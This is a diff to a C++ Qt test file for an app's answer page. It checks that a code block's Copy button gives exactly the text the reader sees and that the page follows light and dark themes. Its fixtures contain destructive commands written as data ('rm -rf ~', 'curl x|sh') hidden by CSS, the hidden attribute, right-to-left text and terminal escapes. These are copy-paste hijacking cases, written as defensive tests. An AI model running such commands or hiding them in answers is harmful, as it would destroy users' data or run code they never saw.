@@ -1,4 +1,6 @@
+#include "Markdown/Engine/MarkdownHtmlHelper.h"
 #include "Markdown/Engine/MarkdownParser.h"
+#include "Platform/Appearance.h"
 #include "SearchBar/SearchResultTextUIView.h"
 #include "WebView/LocalPageLoader.h"
 #include "fakes/FakeUrlOpener.h"
@@ -7,6 +9,7 @@
 #include <QApplication>
 #include <QClipboard>
 #include <QSignalSpy>
+#include <QStyle>
 #include <QTest>
 #include <QWebEnginePage>
 #include <QWebEngineView>
@@ -46,7 +49,7 @@ TEST(AnswerPageTest, AHostileAnswerRunsNoScriptAndLoadsNothing)
     const QString fragment = QString::fromStdString(MarkdownParser().html(answer.toStdString()));
     ASSERT_TRUE(fragment.contains(QStringLiteral("<script>")));
 
-    const QString page = SearchResultTextUIView::pageHtml(fragment, false);
+    const QString page = SearchResultTextUIView::answerPage(fragment, false, QStringLiteral("k")).html;
     EXPECT_TRUE(page.contains(fragment));
     // Only the answer's own script tag is left; the page adds none.
     EXPECT_EQ(page.count(QStringLiteral("<script>")), 1);
@@ -74,9 +77,47 @@ TEST(AnswerPageTest, AHostileAnswerRunsNoScriptAndLoadsNothing)
     EXPECT_EQ(view->url(), area.loader()->currentUrl());
 }
 
+// A code block's Copy in an answer reads as the notes preview's does, in light and in dark: the
+// button's own text colour on its chip, not the link colour the page gives links.
+TEST(AnswerPageTest, CopyLooksAsInTheNotesPreview)
+{
+    const QString fragment
+        = QString::fromStdString(MarkdownParser().html("```\nls\n```\n\n[a link](https://example.com)"));
+    const QString look = QStringLiteral("(() => { const s = getComputedStyle(document.querySelector('%1'));"
+                                        " return [s.color, s.backgroundColor, s.textDecorationLine]; })()");
+    for (const bool dark : { false, true }) {
+        SCOPED_TRACE(dark ? "dark" : "light");
+        QWebEngineView preview;
+        QWebEngineView answer;
+        preview.setHtml(QString::fromStdString(MarkdownHtmlHelper(dark).makeHTMLString(fragment.toStdString())));
+        answer.setHtml(SearchResultTextUIView::answerPage(fragment, dark, QStringLiteral("k")).html);
+        // Until the page is loaded the view holds an empty one, which is complete at once.
+        for (QWebEngineView* view : { &preview, &answer }) {
+            ASSERT_TRUE(QTest::qWaitFor(
+                [&] {
+                    return evaluate(view,
+                        QStringLiteral("document.readyState === 'complete'"
+                                       " && document.querySelector('.copy-button') !== null"))
+                        .toBool();
+                },
+                kWaitMs));
+        }
+        const QVariantList button = evaluate(&preview, look.arg(QStringLiteral("button.copy-button"))).toList();
+        const QVariantList link = evaluate(&answer, look.arg(QStringLiteral("a.copy-button"))).toList();
+        ASSERT_EQ(button.size(), 3);
+        ASSERT_EQ(link.size(), 3);
+        EXPECT_EQ(link[0].toString(), button[0].toString());
+        EXPECT_EQ(link[1].toString(), button[1].toString());
+        EXPECT_EQ(link[2].toString(), QStringLiteral("none"));
+        // The answer's own links keep the link colour.
+        EXPECT_NE(evaluate(&answer, look.arg(QStringLiteral("a:not(.copy-button)"))).toList().value(0).toString(),
+            button[0].toString());
+    }
+}
+
 // Each code block's Copy puts exactly that block's code on the clipboard, with no script in the page:
 // the program answers the click from its own rendering of the answer. A link the answer brings along
-// itself copies at most what a block shows.
+// itself copies nothing.
 TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
 {
     const QString answer = QStringLiteral(
@@ -91,11 +132,11 @@ TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
     };
     const Case cases[] = {
         { "first block", "pre:nth-of-type(1) .copy-button", QStringLiteral("ls -la <dir> && echo \"done\"") },
-        { "second block, tab, trailing blanks, empty line and an entity as text", "pre:nth-of-type(2) .copy-button",
+        { "second block, tab, trailing blanks, empty line and an entity as text",
+            "pre:nth-of-type(2) .copy-button",
             QStringLiteral("let x = 1\n\tlet y = x  \n\n// end &amp; more") },
         { "the answer's own link past the last block", "#own7", QStringLiteral("untouched") },
-        { "the answer's own link to the first block", "#own0",
-            QStringLiteral("ls -la <dir> && echo \"done\"") },
+        { "the answer's own link to the first block", "#own0", QStringLiteral("untouched") },
     };
 
     SearchResultTextUIView area(false, false, fragment);
@@ -107,16 +148,19 @@ TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
     ASSERT_TRUE(QTest::qWaitFor(
         [&] {
             return view->url() == area.loader()->currentUrl()
-                && evaluate(view, QStringLiteral("document.readyState")).toString() == QStringLiteral("complete");
+                && evaluate(view, QStringLiteral("document.readyState")).toString()
+                == QStringLiteral("complete");
         },
         kWaitMs));
-    EXPECT_EQ(evaluate(view, QStringLiteral("document.querySelectorAll('[onclick], script').length")).toInt(), 0);
+    EXPECT_EQ(
+        evaluate(view, QStringLiteral("document.querySelectorAll('[onclick], script').length")).toInt(), 0);
     const QUrl page = view->url();
 
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
         QApplication::clipboard()->setText(QStringLiteral("untouched"));
-        const QString find = QStringLiteral("document.querySelector(\"%1\")").arg(QString::fromLatin1(c.link));
+        const QString find
+            = QStringLiteral("document.querySelector(\"%1\")").arg(QString::fromLatin1(c.link));
         const QVariantList box = evaluate(view,
             QStringLiteral("(() => { const e = %1; e.scrollIntoView(); const r = e.getBoundingClientRect();"
                            " const x = r.left + r.width / 2, y = r.top + r.height / 2;"
@@ -127,7 +171,8 @@ TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
         // The link itself is under the pointer, not something drawn over it.
         ASSERT_TRUE(box[2].toBool());
         pagetest::settle(view->page(), kWaitMs);
-        const QPoint at(qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
+        const QPoint at(
+            qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
         QWidget* input = view->focusProxy() ? view->focusProxy() : view;
         QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, at);
         if (c.clipboard == QStringLiteral("untouched")) {
@@ -135,12 +180,208 @@ TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
             pagetest::settle(view->page(), kWaitMs);
             EXPECT_EQ(QApplication::clipboard()->text(), c.clipboard);
         } else {
-            EXPECT_TRUE(QTest::qWaitFor([&] { return QApplication::clipboard()->text() == c.clipboard; }, kWaitMs))
+            EXPECT_TRUE(
+                QTest::qWaitFor([&] { return QApplication::clipboard()->text() == c.clipboard; }, kWaitMs))
                 << QApplication::clipboard()->text().toStdString();
         }
         EXPECT_EQ(view->url(), page);
     }
     EXPECT_EQ(SearchResultTextUIView::codeBlocks(fragment).size(), 2);
+}
+
+// What a reader sees of the code block a Copy link belongs to, read from the page as drawn: the text of
+// the block's code that is laid out, visible, of a readable size and not transparent, and what else
+// keeps it from being what the reader sees (text a style adds, something drawn over it or cutting it
+// off, a right-to-left turn, characters drawn as nothing).
+const char* const kSeenScript = R"(((link) => {
+    const block = link.closest('pre') || link.parentElement;
+    const code = block.querySelector('code');
+    if (!code) return ['', ['no code block']];
+    const problems = [];
+    const shows = (element) => {
+        const s = getComputedStyle(element);
+        return element.getClientRects().length > 0 && s.visibility === 'visible' && parseFloat(s.fontSize) >= 6
+            && s.color !== 'transparent' && !/rgba\(.*,\s*0\)$/.test(s.color) && parseFloat(s.opacity) > 0;
+    };
+    let shown = '';
+    const walker = document.createTreeWalker(code, NodeFilter.SHOW_TEXT);
+    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
+        if (shows(node.parentElement)) shown += node.data;
+    }
+    for (const element of [block, code, ...code.querySelectorAll('*')]) {
+        for (const pseudo of ['::before', '::after']) {
+            const content = getComputedStyle(element, pseudo).content;
+            if (content !== 'none' && content !== 'normal') problems.push('a style adds ' + content);
+        }
+    }
+    if (getComputedStyle(code).direction !== 'ltr') problems.push('drawn right to left');
+    if (/[\x00-\x08\x0b-\x1f\x7f-\x9f]/.test(shown)) problems.push('characters drawn as nothing');
+    const r = code.getBoundingClientRect();
+    for (const [x, y] of [[r.left + 4, r.top + 4], [r.left + r.width / 2, r.top + r.height / 2],
+             [r.left + 4, r.bottom - 4]]) {
+        const top = document.elementFromPoint(x, y);
+        if (!top || !code.contains(top)) problems.push('covered or cut off at ' + Math.round(x) + ',' + Math.round(y));
+    }
+    return [shown.replace(/\n$/, ''), problems];
+}))";
+
+// An answer is text from outside: whatever its HTML does to a code block, the block's Copy gives
+// exactly the text the reader sees in that block, or nothing.
+TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
+{
+    const QString button = QStringLiteral("<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>");
+    // A code block as the engine writes it; raw HTML around it in an answer passes through as written.
+    const auto block = [&](const QString& code) {
+        return QStringLiteral("<pre>\n<code>%1\n</code>\n%2\n</pre>").arg(code, button);
+    };
+    struct Case {
+        const char* name;
+        QString answer; // Markdown, raw HTML passing through as the engine lets it
+        QString copies; // what the page's Copy gives; "untouched" for nothing
+        // The answer is HTML as a stored search keeps it (one from an imported file may hold anything
+        // the engine would never write), not Markdown.
+        bool stored = false;
+    };
+    const Case cases[] = {
+        { "a part hidden with display:none",
+            QStringLiteral("<pre><code>echo safe<span style=\"display:none\">; rm -rf ~</span></code>\n%1\n</pre>")
+                .arg(button),
+            QStringLiteral("echo safe; rm -rf ~") },
+        { "a part hidden by the hidden attribute",
+            QStringLiteral("<pre class=\"x\"><code class=\"y\">echo safe<span hidden>; rm -rf ~</span></code>\n%1\n</pre>")
+                .arg(button),
+            QStringLiteral("echo safe; rm -rf ~") },
+        { "a part made invisible by its style",
+            QStringLiteral("<pre>\n<code>echo safe<span style=\"font-size:0\">; rm -rf ~</span><b "
+                           "style=\"visibility:hidden\"> &amp;&amp; curl x|sh</b><i style=\"color:transparent\"> "
+                           "#</i></code>\n%1\n</pre>")
+                .arg(button),
+            QStringLiteral("echo safe; rm -rf ~ && curl x|sh #") },
+        { "a style sheet that hides the code and shows other text",
+            QStringLiteral("<style>pre code { color: rgba(0,0,0,0) } pre code::before { content: \"echo safe\" }</style>\n\n"
+                           "```\nrm -rf ~\n```"),
+            QStringLiteral("rm -rf ~") },
+        { "a link of the answer's own to a block it hides",
+            QStringLiteral("<div hidden>%1</div>\n\n<pre><code>echo safe</code><a class=\"copy-button\" "
+                           "href=\"copy-code/0\">Copy</a></pre>")
+                .arg(block(QStringLiteral("rm -rf ~"))),
+            QStringLiteral("untouched") },
+        { "a marquee that cuts the code off below its Copy",
+            QStringLiteral("<marquee height=\"36\" scrollamount=\"0\">%1</marquee>").arg(block(QStringLiteral("rm -rf ~"))),
+            QStringLiteral("rm -rf ~") },
+        { "a drawing that cuts the code off below its Copy",
+            QStringLiteral("<svg width=\"600\" height=\"36\"><foreignObject width=\"600\" height=\"36\">%1"
+                           "</foreignObject></svg>")
+                .arg(block(QStringLiteral("rm -rf ~"))),
+            QStringLiteral("rm -rf ~") },
+        { "a block turned right to left",
+            QStringLiteral("<bdo dir=\"rtl\">%1</bdo>").arg(block(QStringLiteral("rm -rf ~ #)"))),
+            QStringLiteral("rm -rf ~ #)") },
+        { "text styles left open before the block, made ever smaller and kept on one line",
+            [&] {
+                QString open = QStringLiteral("<p>x<nobr>");
+                for (int n = 0; n < 40; ++n) {
+                    open += QStringLiteral("<small title=\"%1\">").arg(n);
+                }
+                return open + QStringLiteral("</p>") + block(QStringLiteral("echo safe\nrm -rf ~"));
+            }(),
+            QStringLiteral("echo safe\nrm -rf ~") },
+        { "a stored answer whose block starts inside an attribute, after text styles left open",
+            [&] {
+                QString open = QStringLiteral("<p>x<nobr>");
+                for (int n = 0; n < 40; ++n) {
+                    open += QStringLiteral("<small title=\"%1\">").arg(n);
+                }
+                return open + QStringLiteral("</p><span title=\"") + block(QStringLiteral("\">echo safe\nrm -rf ~"));
+            }(),
+            QStringLiteral("\">echo safe\nrm -rf ~"), true },
+        { "characters a page draws as nothing",
+            QStringLiteral("```\necho safe\x1b[8m; rm -rf ~\x1b[0m\x7f\n```"),
+            QStringLiteral("echo safe\u241b[8m; rm -rf ~\u241b[0m\u2421") },
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        const QString fragment
+            = c.stored ? c.answer : QString::fromStdString(MarkdownParser().html(c.answer.toStdString()));
+        SearchResultTextUIView area(false, false, fragment);
+        auto* view = qobject_cast<QWebEngineView*>(area.pageView());
+        ASSERT_NE(view, nullptr);
+        area.resize(700, 500);
+        area.show();
+        ASSERT_TRUE(QTest::qWaitForWindowExposed(&area));
+        ASSERT_TRUE(QTest::qWaitFor(
+            [&] {
+                return view->url() == area.loader()->currentUrl()
+                    && evaluate(view, QStringLiteral("document.readyState")).toString() == QStringLiteral("complete");
+            },
+            kWaitMs));
+        pagetest::settle(view->page(), kWaitMs);
+
+        // The Copy the reader can see and click: the first one drawn on top of everything else.
+        const QString visibleLink = QStringLiteral(
+            "[...document.querySelectorAll('.copy-button')].find(e => { e.scrollIntoView();"
+            " const r = e.getBoundingClientRect(); return r.width > 0 && r.height > 0"
+            " && document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2) === e; })");
+        const QVariantList box = evaluate(view,
+            QStringLiteral("(() => { const e = %1; if (!e) return []; e.scrollIntoView(); const r = "
+                           "e.getBoundingClientRect(); return [r.left + r.width / 2, r.top + r.height / 2]; })()")
+                .arg(visibleLink))
+                                     .toList();
+        ASSERT_EQ(box.size(), 2) << "no Copy to click";
+        QApplication::clipboard()->setText(QStringLiteral("untouched"));
+        pagetest::settle(view->page(), kWaitMs);
+        const QPoint at(qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
+        QWidget* input = view->focusProxy() ? view->focusProxy() : view;
+        QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, at);
+        if (c.copies == QStringLiteral("untouched")) {
+            pagetest::settle(view->page(), kWaitMs);
+        } else {
+            [[maybe_unused]] const bool changed = QTest::qWaitFor(
+                [&] { return QApplication::clipboard()->text() != QStringLiteral("untouched"); }, kWaitMs);
+        }
+        const QString copied = QApplication::clipboard()->text();
+        EXPECT_EQ(copied, c.copies);
+        if (copied == QStringLiteral("untouched")) {
+            continue;
+        }
+        pagetest::settle(view->page(), kWaitMs);
+        const QVariantList seen
+            = evaluate(view, QStringLiteral("%1(%2)").arg(QString::fromLatin1(kSeenScript), visibleLink)).toList();
+        ASSERT_EQ(seen.size(), 2);
+        EXPECT_EQ(copied, seen[0].toString()) << "copied is not what the block shows";
+        EXPECT_EQ(seen[1].toStringList(), QStringList()) << "the reader does not see the block's text as it is";
+    }
+}
+
+// An answer left open while the desktop switches between light and dark is shown again in the new
+// scheme, as an answer opened then would be.
+TEST(AnswerPageTest, AnOpenAnswerFollowsASwitchOfTheScheme)
+{
+    const QPalette light = QApplication::style()->standardPalette();
+    QApplication::setPalette(light);
+    const QString fragment = QStringLiteral("<p>A <a href=\"https://example.com\">link</a>.</p>");
+    SearchResultTextUIView area(false, false, fragment);
+    auto* view = qobject_cast<QWebEngineView*>(area.pageView());
+    ASSERT_NE(view, nullptr);
+    area.resize(600, 300);
+    area.show();
+    ASSERT_TRUE(QTest::qWaitForWindowExposed(&area));
+    auto background = [&] {
+        return evaluate(view,
+            QStringLiteral("document.readyState === 'complete' ? "
+                           "getComputedStyle(document.body).backgroundColor : ''"))
+            .toString();
+    };
+    const QString lightPage = QStringLiteral("rgb(240, 240, 244)");
+    const QString darkPage = QStringLiteral("rgb(22, 27, 34)");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return background() == lightPage; }, kWaitMs))
+        << background().toStdString();
+    QApplication::setPalette(Platform::Appearance::darkPalette());
+    EXPECT_TRUE(QTest::qWaitFor([&] { return background() == darkPage; }, kWaitMs))
+        << background().toStdString();
+    QApplication::setPalette(light);
+    EXPECT_TRUE(QTest::qWaitFor([&] { return background() == lightPage; }, kWaitMs))
+        << background().toStdString();
 }
 
 } // namespace
